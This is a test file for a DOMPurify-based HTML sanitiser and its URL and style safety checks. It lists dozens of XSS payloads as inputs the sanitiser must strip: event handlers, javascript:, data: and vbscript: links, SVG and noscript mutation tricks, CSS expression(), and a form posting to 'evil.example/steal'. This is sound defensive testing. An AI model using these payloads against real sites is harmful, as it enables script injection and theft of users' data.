// @vitest-environment jsdom
// DOMPurify does not support happy-dom (it walks happy-dom's trees incompletely), so the
// sanitiser is tested on jsdom, the DOM DOMPurify's own suite runs on.
import { describe, expect, it } from 'vitest'
import payloadList from './fixtures/xss/payloads.txt?raw'
import { isSafeStyle, isSafeUrl, sanitizeRichText } from './sanitize'

/**
 * The fixture holds one payload per line; blank lines are left out so that they do not count
 * towards the size check below.
 */
const PAYLOADS = payloadList.split('\n').filter((line) => line.trim() !== '')

/**
 * The tags script, svg and math are not in the sanitiser's FORBIDDEN_TAGS, so this list also
 * checks what DOMPurify removes under the html profile.
 */
const DANGEROUS_TAGS = [
  'script',
  'svg',
  'math',
  'iframe',
  'frame',
  'object',
  'embed',
  'style',
  'form',
  'base',
  'meta',
  'link',
  'template',
  'input',
  'button',
]
/**
 * Kept separate from the set in sanitize.ts, so that removing a name there does not remove its
 * check here as well.
 */
const URL_ATTRIBUTES = [
  'href',
  'src',
  'poster',
  'action',
  'formaction',
  'xlink:href',
  'background',
  'data',
  'cite',
]

/** Everything in rendered markup that could run script or leave the app's control (a `target` opens another window). */
function unsafeParts(html: string): string[] {
  // Parsing the output again judges the elements that inserting it as HTML would create, not the
  // string. Markup that changes its meaning on a second parse shows up this way.
  const root = document.createElement('div')
  root.innerHTML = html
  const found: string[] = []
  // The selector does not reach into the content of a template element, but template is on the tag
  // list, so the element itself is reported.
  for (const element of root.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase()
    if (DANGEROUS_TAGS.includes(tag)) found.push(`<${tag}>`)
    for (const { name, value } of element.attributes) {
      const attribute = name.toLowerCase()
      // The prefix test covers event handlers without naming them, for instance onerror and
      // onmouseover.
      if (attribute.startsWith('on') || attribute === 'srcdoc' || attribute === 'target') {
        found.push(`${tag}[${attribute}]`)
      }
      // This check relies on isSafeUrl from the module under test, so it is only as strict as that
      // function; the isSafeUrl table further down pins its behaviour.
      if (URL_ATTRIBUTES.includes(attribute) && !isSafeUrl(value)) found.push(`${tag}[${attribute}=${value}]`)
      // A srcset holds several addresses, so the scheme is looked for anywhere in the value, and
      // whitespace is removed first so that a scheme split by a tab still matches.
      if (attribute === 'srcset' && /(javascript|data|vbscript):/i.test(value.replace(/\s/g, ''))) {
        found.push(`${tag}[srcset]`)
      }
      // Tests the raw style text with its own pattern instead of calling isSafeStyle. Spaces and
      // one quote may stand between the bracket and the scheme, so url( 'javascript:x') is also
      // reported.
      if (
        attribute === 'style' &&
        /expression\(|javascript:|url\(\s*['"]?\s*(javascript|data):/i.test(value)
      ) {
        found.push(`${tag}[style=${value}]`)
      }
    }
  }
  return found
}

describe('sanitizeRichText', () => {
  it.each([
    ['a script tag', '<p>a</p><script>alert(1)</script>'],
    ['a script hidden in a title', '<title><script>alert(1)</script></title>'],
    ['an event handler', '<img src="/a.svg" onerror="alert(1)">'],
    ['an upper-case handler', '<P ONMOUSEOVER="alert(1)">x</P>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['a javascript: link with a tab and entities', '<a href="jav&#x09;ascript&colon;alert(1)">x</a>'],
    ['a javascript: link in mixed case with spaces', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['a data: video', '<video src="data:video/webm;base64,AAAA"></video>'],
    ['a javascript: srcset', '<img srcset="javascript:alert(1) 1x, /b.png 2x">'],
    ['inline svg with onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    [
      'svg animate setting a link',
      '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>',
    ],
    [
      'svg use of an outside document',
      '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>',
    ],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['an iframe to javascript:', '<iframe src="javascript:alert(1)"></iframe>'],
    ['object and embed', '<object data="javascript:alert(1)"></object><embed src="/x.swf">'],
    ['mathml with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['a style sheet', '<style>body{display:none}</style><p>x</p>'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="p"><button>go</button></form>',
    ],
    ['a button with formaction', '<button formaction="javascript:alert(1)">x</button>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base address', '<base href="javascript:/"><a href="x">x</a>'],
    ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a template with a payload', '<template><img src=x onerror=alert(1)></template>'],
    ['a video poster to javascript:', '<video poster="javascript:alert(1)"></video>'],
    ['a target opening another window', '<a href="https://x.example" target="_blank">x</a>'],
    ['a named target on a map area', '<map><area href="/x" target="app"></map>'],
  ])('removes %s', (_name, dirty) => {
    const { html } = sanitizeRichText(dirty)
    expect(unsafeParts(html)).toEqual([])
    // The second check is on the text: a script's body must disappear with its element, not stay
    // behind as visible words.
    expect(html).not.toMatch(/alert|msgbox/i)
  })

  it('lets no payload of the public XSS list through', () => {
    // Without this check an empty or truncated fixture would let the comparison below pass without
    // testing anything.
    expect(PAYLOADS.length).toBeGreaterThan(6000)
    // Each payload stays next to its findings, so a failing comparison prints the markup that
    // caused it.
    const survivors = PAYLOADS.map((payload) => ({
      payload,
      unsafe: unsafeParts(sanitizeRichText(payload).html),
    }))
    expect(survivors.filter((survivor) => survivor.unsafe.length > 0)).toEqual([])
    // six thousand documents through jsdom: seconds alone, far longer on a loaded machine
  }, 120_000)

  it.each([
    [
      'paragraphs and emphasis',
      '<p>一段<strong>粗体</strong>和<em>斜体</em></p>',
      ['p', 'strong', 'em'],
      '一段粗体和斜体',
    ],
    ['headings and lists', '<h2>标题</h2><ul><li>一</li><li>二</li></ul>', ['h2', 'ul', 'li'], '标题一二'],
    ['a table', '<table><tbody><tr><td>格</td></tr></tbody></table>', ['table', 'td'], '格'],
    ['a quote with a line break', '<blockquote>上<br>下</blockquote>', ['blockquote', 'br'], '上下'],
  ])('keeps %s', (_name, markup, tags, text) => {
    const root = document.createElement('div')
    root.innerHTML = sanitizeRichText(markup).html
    // The second argument of expect is the failure message; it names the tag that is missing from
    // the output.
    for (const tag of tags) expect(root.querySelector(tag), tag).not.toBeNull()
    // textContent joins text nodes without separators and a br adds none, so the heading and two
    // list items read 标题一二 and the quote reads 上下.
    expect(root.textContent).toBe(text)
  })

  // These rows guard against removing too much. An address without a scheme, such as /pages/x, is
  // kept, as is tel:. For the srcset, /a.png and /b.png are tested one by one, but the attribute
  // is kept or dropped as a whole.
  it.each([
    ['a relative picture', '<img src="/media/a.svg" alt="图">', 'img', 'src', '/media/a.svg'],
    [
      'an absolute picture',
      '<img src="https://cdn.example/a.png">',
      'img',
      'src',
      'https://cdn.example/a.png',
    ],
    ['a link', '<a href="https://example.com/x?y=1">链接</a>', 'a', 'href', 'https://example.com/x?y=1'],
    ['a relative link', '<a href="/pages/x">链接</a>', 'a', 'href', '/pages/x'],
    ['a telephone link', '<a href="tel:4000000000">电话</a>', 'a', 'href', 'tel:4000000000'],
    ['a video', '<video src="/media/v.webm" controls></video>', 'video', 'src', '/media/v.webm'],
    [
      'a video source',
      '<video controls><source src="/media/v.webm" type="video/webm"></video>',
      'source',
      'src',
      '/media/v.webm',
    ],
    [
      'an inline style',
      '<p style="color: red; text-align: center">x</p>',
      'p',
      'style',
      'color: red; text-align: center',
    ],
    ['a safe srcset', '<img srcset="/a.png 1x, /b.png 2x">', 'img', 'srcset', '/a.png 1x, /b.png 2x'],
  ])('keeps %s with its address or style', (_name, markup, tag, attribute, value) => {
    const root = document.createElement('div')
    root.innerHTML = sanitizeRichText(markup).html
    // getAttribute returns the address as written, where the src property would give it resolved
    // against the page. If the element is gone, the result is undefined and the comparison fails.
    expect(root.querySelector(tag)?.getAttribute(attribute)).toBe(value)
  })

  it('loads pictures lazily and opens links without access to the app', () => {
    const root = document.createElement('div')
    root.innerHTML = sanitizeRichText('<img src="/a.svg"><a href="https://x.example">x</a>').html
    // Neither attribute is in the input; the afterSanitizeAttributes hook adds both.
    expect(root.querySelector('img')?.getAttribute('loading')).toBe('lazy')
    expect(root.querySelector('a')?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it.each([
    ['a leading title', '<title>春日读书</title><p>正文</p>', '春日读书'],
    ['a title inside the body', '<p>正文</p><title> 夜读 </title>', '夜读'],
    ['no title', '<p>正文</p>', ''],
  ])('finds the text of %s and drops the element', (_name, markup, title) => {
    // The title is collected in a module variable by a hook while DOMPurify walks the markup. The
    // last row has no title and runs after two that do, so it also shows that sanitizeRichText
    // resets the variable on each call.
    const result = sanitizeRichText(markup)
    expect(result.title).toBe(title)
    // The title's text must go along with its element and not remain in front of the paragraph.
    expect(result.html).toBe('<p>正文</p>')
  })

  // Falsy input returns before a purifier is created or used.
  it.each([null, undefined, ''])('yields nothing for %s', (dirty) => {
    expect(sanitizeRichText(dirty)).toEqual({ html: '', title: '' })
  })
})

describe('isSafeUrl', () => {
  it.each([
    ['https://a.example/x', true],
    ['http://a.example', true],
    ['/media/a.svg', true],
    ['media/a.svg', true],
    ['#part', true],
    ['mailto:a@b.example', true],
    ['javascript:alert(1)', false],
    ['java\tscript:alert(1)', false],
    ['\u0001javascript:alert(1)', false],
    ['java\u0085script:alert(1)', false],
    ['java\u007fscript:alert(1)', false],
    ['JAVASCRIPT:alert(1)', false],
    ['data:text/html,x', false],
    ['vbscript:x', false],
    ['file:///etc/passwd', false],
  ])('%s → %s', (url, safe) => {
    expect(isSafeUrl(url)).toBe(safe)
  })
})

describe('isSafeStyle', () => {
  // Values are normalised before the keyword test. In the row with \73, hex 73 decodes to "s" and
  // the space after it is consumed, giving "javascript:"; in the next row the comment is removed
  // first, with the same result.
  it.each([
    ['color: red; font-size: 14px', true],
    ['background: url(/media/bg.svg)', true],
    ['width: expression(alert(1))', false],
    ['background: url(java\\73 cript:alert(1))', false],
    ['background: url(/*x*/javascript:alert(1))', false],
    ['content: url(data:image/svg+xml,<svg/>)', false],
    ['behavior: url(#default#time2)', false],
    ['-moz-binding: url(x.xml#y)', false],
  ])('%s → %s', (style, safe) => {
    expect(isSafeStyle(style)).toBe(safe)
  })
})
